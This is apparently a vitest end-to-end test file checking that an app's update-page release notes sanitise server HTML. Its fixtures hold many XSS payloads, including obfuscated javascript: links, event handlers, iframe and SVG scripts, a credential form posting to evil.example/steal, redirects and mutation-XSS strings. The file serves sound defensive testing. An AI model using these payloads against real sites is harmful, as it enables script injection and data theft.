// Server HTML through the rich-text view of the built app (the update page's release notes):
// nothing in it runs, acts on the app or covers it; links leave the app apart from it.
import { describe, it, expect, beforeAll } from 'vitest'
import { useApp, urls, openApp, resetServers, override, waitForRequest, appHide, appShow, waitSettled, topRoute, screenshot, type AppPage } from '../helpers'

const VERSION_PATH = '/pub/morva/mapi/version/check/uni'
const PWN = 'window.__pwned=1'

// one payload per case, each in a section of its own
const PAYLOADS: [string, string][] = [
  ['text', '<p><b>1.1.4 版本更新：</b>修复部分机型消息提醒不及时的问题。</p>'],
  [
    'links',
    '<p><a href="https://x.example/a">https</a> <a href="http://x.example/b" target="_self">http</a> <a href="//x.example/c">//host</a> ' +
      '<a href="/d">/path</a> <a href="../../e.html">../path</a> <a href="#part-2">anchor</a> ' +
      `<a href="javascript:${PWN}">js</a> <a href="&#106;ava&#x09;script:${PWN}">entity js</a> <a href="  JAVASCRIPT:${PWN}">spaced js</a> ` +
      `<a href="data:text/html,<script>${PWN}</script>">data</a> <a href="vbscript:msgbox(1)">vbs</a> <a href="tel:10086">tel</a></p>` +
      `<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:${PWN}"><area shape="rect" coords="9,9,19,19" href="//x.example/f"></map>`,
  ],
  [
    'form',
    `<form action="https://evil.example/steal" method="post"><input name="pwd" autofocus onfocus="${PWN}"><textarea>t</textarea>` +
      `<select><option>1</option></select><button formaction="javascript:${PWN}">提交</button></form>`,
  ],
  ['style', '<style>.qx-page, body { display: none !important }</style><p style="color:#07c160">styled text stays</p>'],
  ['document', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">'],
  [
    'frames',
    `<iframe src="javascript:parent.__pwned=1"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>` +
      `<frameset><frame src="https://evil.example/"></frameset><object data="javascript:${PWN}"></object><embed src="https://evil.example/x.swf">`,
  ],
  ['script', `<script>${PWN}</script><img src="x" onerror="${PWN}"><p onclick="${PWN}" onmouseover="${PWN}">hover</p><details open ontoggle="${PWN}">d</details>`],
  [
    'overlay',
    '<div class="evil-overlay" style="position:fixed;inset:0;z-index:2147483647;background:rgba(238,10,36,.35)">fixed overlay</div>' +
      '<div class="evil-cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(0,0,0,.15)"></div>',
  ],
  ['svg', `<svg onload="${PWN}"><script>${PWN}</script><a href="javascript:${PWN}"><text y="20">svg</text></a><animate onbegin="${PWN}" attributeName="x" dur="1s"/></svg>`],
  ['clobbering', '<img name="__pwned" src="x"><a id="__pwned">id</a><form name="__pwned"></form>'],
  ['top-layer', '<dialog open>对话框</dialog><div popover="manual">popover</div>'],
  [
    'table',
    '<table><tr><th>账单号</th><th>缴费账户</th><th>金额</th><th>期数</th></tr>' +
      '<tr><td>202403050001234567</td><td>6222021234567890123</td><td>1200.00</td><td>12</td></tr></table>',
  ],
  ['picture', '<p><img src="x-none.png" alt="pic"></p>'],
  ['lists', '<ul class="case-ul"><li>物业费</li><li>停车费<ul><li>月卡</li></ul></li></ul><ol class="case-ol"><li>第一步</li><li>第二步</li></ol>'],
  ['anchor', '<h3 id="part-2">第二节</h3>' + '<p>锚点之后的说明文字。</p>'.repeat(10)],
]

// markup that a second parse reads differently from the first: each is shown alone, as it
// leaves what follows it unclosed
const MUTATIONS: [string, string][] = [
  ['noscript', `<noscript><p title="</noscript><img src=x onerror=${PWN}>"></noscript>`],
  ['math, table and style', `<math><mtext><table><mglyph><style><img src=x onerror=${PWN}>`],
  ['svg and style', `<svg></p><style><a id="</style><img src=1 onerror=${PWN}>">`],
  ['nested forms in math', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${PWN}>`],
  ['a comment that closes early', `<!--<img src="--><img src=x onerror=${PWN}//">`],
  ['xmp', `<xmp><p title="</xmp><img src=x onerror=${PWN}>"></xmp>`],
]

const FORBIDDEN = 'script, form, input, button, textarea, select, option, style, base, meta, link, iframe, frame, frameset, object, embed, svg, math, noscript, dialog, template, [popover]'

// one app for the whole file: each case only offers other release notes
const t = useApp(false)
let app: AppPage
const page = () => app.page
const view = () => page().locator('[data-testid="app-update"] .qx-rich-text')

/** Offers an update whose release notes are this HTML; a trip to the background closes the page shown before. */
async function show(html: string) {
  const rec = { edition_number: 359, edition_name: '1.1.4', edition_issue: 1, package_type: 0, edition_silence: 0, edition_url: 'https://x.example/q.apk', edition_force: 0, describe: html }
  await override({ server: 'main', path: VERSION_PATH, json: { status: 0, statusText: '', data: rec }, times: 1 })
  await appHide(page())
  await appShow(page())
  await view().waitFor()
  await waitSettled(page())
  // let broken pictures report their errors
  await page().waitForTimeout(400)
}

/** What holds for any HTML shown: nothing ran, nothing can act, every link leaves apart. */
async function expectHarmless() {
  expect(await page().evaluate(() => (window as any).__pwned)).toBeUndefined()
  const found = await view().evaluate(
    (v, sel) => ({
      forbidden: [...v.querySelectorAll(sel)].map((e) => e.outerHTML),
      handlers: [...v.querySelectorAll('*')].flatMap((e) => e.getAttributeNames().filter((n) => n.startsWith('on'))),
      links: [...v.querySelectorAll('a[href], area[href]')]
        .map((a) => ({ href: a.getAttribute('href') ?? '', target: a.getAttribute('target'), rel: a.getAttribute('rel') }))
        .filter(({ href, target, rel }) => (href.startsWith('#') ? target !== null : !/^https?:\/\//.test(href) || target !== '_blank' || rel !== 'noopener noreferrer')),
    }),
    FORBIDDEN,
  )
  expect(found).toEqual({ forbidden: [], handlers: [], links: [] })
  expect(app.consoleLines.filter((l) => l.startsWith('pageerror'))).toEqual([])
}

beforeAll(async () => {
  await resetServers()
  app = await openApp(t.browser)
  await waitForRequest({ server: 'main', path: VERSION_PATH })
})

describe('server HTML in the rich-text view', () => {
  beforeAll(() => show(PAYLOADS.map(([name, html]) => `<section data-case="${name}">${html}</section>`).join('')))

  it('runs nothing and keeps nothing that can act on the app, nor SVG or MathML; its links leave the app apart from it', async () => {
    await expectHarmless()
    // the app's own style sheets still apply
    expect(await page().locator('section.qx-page').first().isVisible()).toBe(true)
    expect(await page().evaluate(() => document.baseURI)).not.toContain('evil')
  })

  it('keeps text, inline styles, sections and ids prefixed so that they cannot shadow globals', async () => {
    const cases = await view().evaluate((v) => [...v.querySelectorAll(':scope > section')].map((s) => s.getAttribute('data-case')))
    expect(cases).toEqual(PAYLOADS.map(([n]) => n))
    expect(await view().innerText()).toContain('修复部分机型消息提醒不及时的问题。')
    expect(await view().locator('p[style]').evaluate((p) => getComputedStyle(p).color)).toBe('rgb(7, 193, 96)')
    expect(await view().evaluate((v) => [...v.querySelectorAll('[id], [name]')].map((e) => e.id || e.getAttribute('name')))).toEqual([
      'user-content-m',
      'user-content-__pwned',
      'user-content-__pwned',
      'user-content-part-2',
    ])
  })

  it('turns every form of address into an absolute http(s) one, or drops it; relative ones are the main server\'s', async () => {
    const app_ = new URL(urls().main)
    const links = await view().evaluate((v) => [...v.querySelectorAll('a, area')].map((a) => [a.textContent || a.getAttribute('coords'), a.getAttribute('href')]))
    const byText = Object.fromEntries(links)
    expect(byText).toMatchObject({
      https: 'https://x.example/a',
      http: 'http://x.example/b',
      '//host': app_.protocol + '//x.example/c',
      '/path': app_.origin + '/d',
      '../path': app_.origin + '/e.html',
      anchor: '#part-2',
      js: null,
      'entity js': null,
      'spaced js': null,
      data: null,
      vbs: null,
      tel: null,
      '0,0,9,9': null,
      '9,9,19,19': app_.protocol + '//x.example/f',
    })
  })

  it('keeps a fixed overlay inside its own box: it covers nothing of the app', async () => {
    const box = (await view().boundingBox())!
    const overlay = (await view().locator('.evil-overlay').boundingBox())!
    expect(overlay.x).toBeGreaterThanOrEqual(box.x - 0.5)
    expect(overlay.y).toBeGreaterThanOrEqual(box.y - 0.5)
    expect(overlay.x + overlay.width).toBeLessThanOrEqual(box.x + box.width + 0.5)
    expect(overlay.y + overlay.height).toBeLessThanOrEqual(box.y + box.height + 0.5)
    // the cover is as large as the screen, but painted and hit only inside the view
    const hits = await page().evaluate(() => {
      const at = (sel: string) => {
        const r = document.querySelector(sel)!.getBoundingClientRect()
        const e = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2)
        return !!e?.closest('.qx-rich-text')
      }
      return [at('.upd-head__title'), at('.upd-btn'), at('.upd-close')]
    })
    expect(hits).toEqual([false, false, false])
    await screenshot(page(), 'rich-text-payloads')
  })

  it('keeps the bullets and numbers of lists', async () => {
    const styles = await view().evaluate((v) =>
      ['.case-ul', '.case-ul ul', '.case-ol'].map((sel) => {
        const list = v.querySelector(sel)!
        return { type: getComputedStyle(list).listStyleType, item: getComputedStyle(list.querySelector('li')!).display, indented: parseFloat(getComputedStyle(list).paddingLeft) > 10 }
      }),
    )
    expect(styles).toEqual([
      { type: 'disc', item: 'list-item', indented: true },
      { type: 'circle', item: 'list-item', indented: true },
      { type: 'decimal', item: 'list-item', indented: true },
    ])
    await view().locator('.case-ol').scrollIntoViewIfNeeded()
    await screenshot(page(), 'rich-text-lists')
    await view().evaluate((v) => (v.closest('.upd-notes')!.scrollTop = 0))
  })

  it('loads the server\'s relative pictures from the main server', async () => {
    expect(await view().locator('img[alt=pic]').getAttribute('src')).toBe(urls().main + '/x-none.png')
  })

  it('loads pictures lazily, scrolls wide tables sideways, lets the text be selected', async () => {
    expect(await view().evaluate((v) => [...v.querySelectorAll('img')].map((i) => i.getAttribute('loading')))).toEqual(['lazy', 'lazy', 'lazy'])
    const table = await view().locator('table').evaluate((t) => ({ overflow: getComputedStyle(t).overflowX, wider: t.scrollWidth > t.clientWidth }))
    expect(table).toEqual({ overflow: 'auto', wider: true })
    expect(await view().evaluate((v) => getComputedStyle(v).userSelect)).toBe('text')
  })

  it('an anchor scrolls the view to its target and leaves the app where it is', async () => {
    const before = await page().evaluate(() => ({ href: location.href, length: history.length }))
    const target = view().locator('#user-content-part-2')
    const top = () => target.evaluate((t) => t.getBoundingClientRect().top - t.closest('.upd-notes')!.getBoundingClientRect().top)
    expect(await top()).toBeGreaterThan(180)
    await view().getByText('anchor', { exact: true }).dispatchEvent('click')
    await expect.poll(top).toBeLessThan(5)
    expect(await page().evaluate(() => ({ href: location.href, length: history.length }))).toEqual(before)
    expect(await topRoute(page())).toBe('components/zorv-app-update/zorv-app-update')
  })
})

describe('markup that mutates when parsed again', () => {
  it.each(MUTATIONS)('%s', async (_name, html) => {
    await show('<p>更新内容</p>' + html)
    await expectHarmless()
    expect(await view().innerText()).toContain('更新内容')
  })
})
